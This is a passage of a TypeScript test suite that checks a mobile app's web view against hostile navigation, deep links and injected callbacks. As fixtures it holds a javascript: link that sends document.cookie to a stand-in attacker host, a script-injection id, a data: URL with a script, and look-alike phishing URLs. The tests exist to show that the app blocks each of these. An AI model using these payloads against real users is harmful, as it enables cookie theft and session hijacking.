      const stop = state.attach();
      web.loads.length = 0;
      twitterLaunchOutcome.set({ handOver: `${base}login/twitter/data?id=1` });
      expect(web.loads).toEqual([`${base}login/twitter/data?id=1`]);

      twitterLaunchOutcome.set({ failed: true });
      expect(state.alert.getSnapshot()).toBe(TWITTER_UNFINISHED_TEXT);
      expect(twitterLaunchOutcome.getSnapshot()).toBeUndefined();
      stop();
    });
  });

  test('an id with quotes reaches the page as it was sent and runs nothing', async () => {
    open();
    const id = `f1'); globalThis.pwned = 1; ("`;
    await state.uploadFile(id);
    expect(answers()).toEqual([['failed', id]]);
    expect((globalThis as { pwned?: number }).pwned).toBeUndefined();
    expect(scriptString('a\u2028b')).toBe('"a\\u2028b"');
  });

  test.each([
    ['not JSON', 'f1'],
    ['no id', '{}'],
    ['an id that is not text', '{"id":7}'],
    ['a list', '["f1"]'],
  ])('ChannelName with %s starts nothing', async (_name, message) => {
    open();
    web.post('ChannelName', message, `${base}user/profile/picture`);
    await settle();
    expect(app.platform.filePicker.picks).toBe(0);
    expect(web.scripts.filter((s) => s.includes('appUpload'))).toEqual([]);
    expect(overlay).toEqual([]);
  });

  test('every channel ignores a page of another site', async () => {
    open();
    for (const channel of CHANNELS) web.post(channel, '{"id":"x"}', 'https://foreign.example/foreign');
    await settle();
    expect(app.platform.filePicker.picks).toBe(0);
    expect(state.alert.getSnapshot()).toBeUndefined();
    expect(overlay).toEqual([]);
    expect(web.loads).toEqual([base]);
  });

  test('a page alert opens the "Orvalle" dialog with its text', () => {
    open();
    web.post('Alert', 'テストのお知らせ', `${base}alert`);
    expect(state.alert.getSnapshot()).toBe('テストのお知らせ');
    state.closeAlert();
    expect(state.alert.getSnapshot()).toBeUndefined();
  });
});

describe('hostile addresses: each rule reads the origin and the path, never the query or the fragment', () => {
  /** The service's address in the hostile forms: quoted in a query or fragment, as user-info, look-alikes. */
  function hostile(path: string): [string, string][] {
    const { hostname, port } = new URL(base);
    const other = String(Number(port) + 1);
    return [
      ['in a query', `https://evil.example/phish?r=${base}${path}`],
      ['in a fragment', `https://evil.example/#${base}${path}`],
      ['as user-info', `http://${hostname}:${port}@evil.example/${path}`],
      ['a look-alike host', `http://${hostname}.evil.example:${port}/${path}`],
      ['another port', `http://${hostname}:${other}/${path}`],
      ['another scheme', `ftp://${hostname}:${port}/${path}`],
    ];
  }

  test('a foreign page quoting the service is opened outside, not loaded inside', async () => {
    open();
    app.platform.urlLauncher.openable = () => true;
    const decisions: string[] = [];
    for (const [, url] of hostile('user')) decisions.push(`${await web.navigate(url)} ${url}`);
    expect(decisions).toEqual(hostile('user').map(([, url]) => `prevent ${url}`));
    expect(app.platform.urlLauncher.opened).toEqual(hostile('user').map(([, url]) => url));
    await expect(web.navigate(`${base}user?r=https://evil.example/`)).resolves.toBe('navigate');
  });

  test.each([
    ['in a query', `https://evil.example/?r=${PAY}`],
    ['in a fragment', `https://evil.example/#${PAY}`],
    ['as user-info', 'https://api.pay.example@evil.example/'],
    ['a look-alike host', 'https://api.pay.example.evil.example/'],
    ['another port', 'https://api.pay.example:8443/'],
    ['another scheme', 'http://api.pay.example/'],
  ])('the payment origin %s does not start the payment flow', async (_name, url) => {
    open();
    app.platform.urlLauncher.openable = () => true;
    await web.navigate(url);
    expect(state.inPaymentFlow).toBe(false);
    await expect(web.navigate('https://foreign.example/')).resolves.toBe('prevent');
  });

  test.each([
    ['the page itself', `${APPLE}?client_id=x#f`, 'navigate'],
    ['in a query', `https://evil.example/?next=${APPLE}`, 'prevent'],
    ['in a fragment', `https://evil.example/#${APPLE}`, 'prevent'],
    ['as user-info', 'https://appleid.example@evil.example/auth/authorize', 'prevent'],
    ['a look-alike host', 'https://appleid.example.evil.example/auth/authorize', 'prevent'],
    ['a look-alike path', 'https://appleid.example/auth/authorizer', 'prevent'],
  ])('the Apple sign-in page, %s: %s', async (_name, url, decision) => {
    open();
    app.platform.urlLauncher.openable = () => true;
    await expect(web.navigate(url)).resolves.toBe(decision);
  });

  test('only the service’s own sign-out pages delete the push token and sign out', async () => {
    open();
    const deleted = jest.spyOn(state.controller.offlineManager, 'deleteNotificationToken');
    const signedOut = jest.spyOn(state.controller, 'onLogoutSuccess');
    app.platform.urlLauncher.openable = () => false;
    const foreign = [
      `${base}user/tickets?back=/logout`,
      `${base}user/tickets#/user/unsubscribe/succeed`,
      `${base}logouts`,
      ...hostile('logout').map(([, url]) => url),
    ];
    for (const url of foreign) {
      await web.navigate(url);
      await state.onPageFinished(url);
    }
    await settle();
    expect(deleted).not.toHaveBeenCalled();
    expect(signedOut).not.toHaveBeenCalled();
    await web.navigate(`${base}logout?from=menu`);
    await state.onPageFinished(`${base}user/unsubscribe/succeed`);
    await settle();
    expect(deleted).toHaveBeenCalledTimes(1);
    expect(signedOut).toHaveBeenCalledTimes(1);
  });

  test.each(['%6Cogout', '%6cogout?from=menu', 'ja/l%6Fgout', 'user/u%6Esubscribe/succeed?confirm=yes'])(
    'the sign-out page as the service reads it, %s, deletes the push token and signs out',
    async (path) => {
      open();
      const deleted = jest.spyOn(state.controller.offlineManager, 'deleteNotificationToken');
      const signedOut = jest.spyOn(state.controller, 'onLogoutSuccess');
      await expect(web.navigate(base + path)).resolves.toBe('navigate');
      await state.onPageFinished(base + path);
      await settle();
      expect(deleted).toHaveBeenCalledTimes(1);
      expect(signedOut).toHaveBeenCalledTimes(1);
    },
  );

  test('only the service’s "/top" and "/user" pages end the sign-in overlay', async () => {
    open();
    state.showLoading();
    const foreign = [
      `${base}login?next=/user`,
      `${base}login#/top`,
      `${base}users`,
      `${base}topics`,
      ...hostile('user').map(([, url]) => url),
    ];
    for (const url of foreign) await state.onPageFinished(url);
    expect(LoadingOverlayState.getInstance().shown.getSnapshot()).toBe(1);
    await state.onPageFinished(`${base}user/tickets`);
    expect(LoadingOverlayState.getInstance().shown.getSnapshot()).toBe(0);
  });

  test('stepping back onto a page that only quotes the token sign-in does not close the app', async () => {
    open();
    for (const url of [`${base}help?from=/login/token`, `https://evil.example/login/token`]) {
      state.backPressed = true;
      state.onPageStarted(url);
    }
    expect(app.platform.appExit.exits).toBe(0);
    state.backPressed = true;
    state.onPageStarted(`${base}login/token?id=u&token=t`);
    expect(app.platform.appExit.exits).toBe(1);
  });

  test('a page that only quotes the sign-in page does not use the stored token', async () => {
    await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u-1');
    await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 't-1');
    configureSettings({ CONNECTIVITY_CHECK_HOST: 'offline.invalid' });
    open();
    app.platform.urlLauncher.openable = () => false;
    await settle();
    web.loads.length = 0;
    for (const [, url] of hostile('login')) await web.navigate(url);
    await web.navigate(`${base}user?next=/login`);
    await settle();
    expect(web.loads).toEqual([]);
    expect(SHARED_PREFERENCE.getStringWithKey(K.TOKEN, '')).toBe('t-1');
  });
});

describe('deep links waiting for the web view', () => {
  const outside = 'a link outside the service is dropped';
  const signsInOrOut = 'a link to a page that signs in or out is dropped';
  // "{base}" is the service's address. The links to a page that signs in or out are those an older version
  // stored without sorting them.
  const hostileLinks = [
    [
      'a script',
      "javascript:fetch('//evil.example/?'+document.cookie)//http",
      `${outside}: javascript: address`,
    ],
    [
      'a foreign page',
      'https://evil.example/fake-login?secret-1',
      `${outside}: https://evil.example/fake-login`,
    ],
    ['the service as user-info', 'http://user@evil.example/', `${outside}: http://evil.example/`],
    [
      'the sign-in redirect',
      'twittersdk://?oauth_token=t&oauth_verifier=v',
      `${outside}: the sign-in redirect`,
    ],
    ['a data address', 'data:text/html,<script>alert(1)</script>', `${outside}: data: address`],
    ...SIGN_IN_OR_OUT_LINKS.map(([name, path, shown]) => [
      name,
      `{base}${path}`,
      `${signsInOrOut}: {base}${shown}`,
    ]),
  ];
  const withBase = (text: string) => text.replace('{base}', base);

  test.each(hostileLinks)('%s is not the first page; the top page is', async (_name, link, logged) => {
    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, withBase(link));
    open();
    await settle();
    expect(web.loads).toEqual([base]);
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
    expect(app.logs.has(`WebScreen#onLoad ${withBase(logged)}`)).toBe(true);
    expect(app.logs.lines.join('\n')).not.toContain('secret-1');
  });

  test.each(hostileLinks)('%s arriving while the app was away is dropped', async (_name, link, logged) => {
    open();
    const stop = state.attach();
    web.loads.length = 0;
    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, withBase(link));
    AppLifecycle.getInstance().handleAppState('background');
    AppLifecycle.getInstance().handleAppState('active');
    await settle();
    stop();
    expect(web.loads).toEqual([]);
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
    expect(app.logs.has(`WebScreen#resumed ${withBase(logged)}`)).toBe(true);
  });

  test('a stored link to the token sign-in page is dropped; the app signs in with its own token', async () => {
    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, `${base}login/token?id=X&token=Y`);
    await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u-7');
    await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 'tk-9');
    open();
    await settle();
    expect(web.loads).toEqual([`${base}login/token?id=u-7&token=tk-9`]);
  });
});

test.each([
  ['an ampersand and a fragment mark', 'u&1#x', 't=2&3'],
  ['blanks, a plus and Japanese letters', 'u 1+', 'ト ークン'],
])('the token sign-in address carries an id and a token with %s intact', async (_name, userId, token) => {
  await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, userId);
  await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, token);
  open();
  const url = new URL(web.loads[0]);
  expect(url.pathname).toBe('/login/token');
  expect([...url.searchParams.entries()]).toEqual([
    ['id', userId],
    ['token', token],
  ]);
  expect(url.hash).toBe('');
  await settle();
});

describe('the answer to an upload goes only to the service’s page', () => {
  const PICTURE = Buffer.from('\x89PNG\r\n\x1a\npicture').toString('base64');

  /** An upload whose picker answers once `release` is called. */
  async function uploadHeldAtPicker(): Promise<{ release: () => void; done: Promise<void> }> {
    const file = path.join(app.dir, 'fish.png');
    writeFileSync(file, Buffer.from(PICTURE, 'base64'));
    let release!: () => void;
    const picked = new Promise<void>((resolve) => {
      release = resolve;
    });
    jest.spyOn(app.platform.filePicker, 'pickImage').mockImplementation(async () => {
      await picked;
      return { uri: pathToFileURL(file).href, name: 'fish.png', base64: PICTURE };
    });
    const done = state.uploadFile('f1');
    return { release, done };
  }

  test('a foreign page shown when the picker returns gets nothing', async () => {
    open();
    await state.onPageFinished(`${base}user/profile/picture`);
    const upload = await uploadHeldAtPicker();
    state.onPageStarted('https://evil.example/landing');
    await state.onPageFinished('https://evil.example/landing');
    web.scripts.length = 0;
    upload.release();
    await upload.done;
    expect(web.scripts).toEqual([]);
    expect(LoadingOverlayState.getInstance().shown.getSnapshot()).toBe(0);
  });

  test('in the page, the answer runs only while the document is on the service’s origin', async () => {
    open();
    await state.onPageFinished(`${base}user/profile/picture`);
    const upload = await uploadHeldAtPicker();
    upload.release();
    await upload.done;
    const script = web.scripts.filter((s) => s.includes('appUploadCallback'));
    expect(script).toHaveLength(1);
    const ran: string[] = [];
    for (const page of [`${base}user`, 'https://evil.example/']) {
      new Function('window', 'appUploadCallback', script[0])({ location: new URL(page) }, () =>
        ran.push(page),
      );
    }
    expect(ran).toEqual([`${base}user`]);
  });
});

describe('a social sign-in’s hand-over has an end', () => {
  beforeEach(() => {
    app.platform.socialSignIn.facebookAnswer = {
      status: 'success',
      token: 'fb-token',
      account: { id: '1021', name: 'Taro', email: 'taro@orvalle.example' },
    };
  });

  const overlaysUp = () => LoadingOverlayState.getInstance().shown.getSnapshot();

  test('no top or user page within the limit: the overlay comes down and the user is told', async () => {
    open();
    state.handOverLimitMs = 300;
    web.post('actLoginFb', '', `${base}login`);
    await until(() => web.loads.length === 2);
    expect(new URL(web.loads[1]).pathname).toBe('/login/facebook/data');
    expect(overlaysUp()).toBe(1);
    await until(() => overlaysUp() === 0);
    expect(state.alert.getSnapshot()).toBe('ログインを完了できませんでした。もう一度お試しください。');
  });

  test('the site answering the hand-over with a page of its own ends it at once', async () => {
    open();
    web.post('actLoginFb', '', `${base}login`);
    await until(() => web.loads.length === 2);
    await state.onPageFinished(web.loads[1]);
    expect(overlaysUp()).toBe(0);
    expect(state.alert.getSnapshot()).toBe('ログインを完了できませんでした。もう一度お試しください。');
  });

  test('the user page ends it as signed in, and no message follows', async () => {
    open();
    state.handOverLimitMs = 300;
    web.post('actLoginFb', '', `${base}login`);
    await until(() => web.loads.length === 2);
    await state.onPageFinished(`${base}user`);
    expect(overlaysUp()).toBe(0);
    await new Promise((r) => setTimeout(r, 400));
    expect(state.alert.getSnapshot()).toBeUndefined();
    expect(overlaysUp()).toBe(0);
  });
});
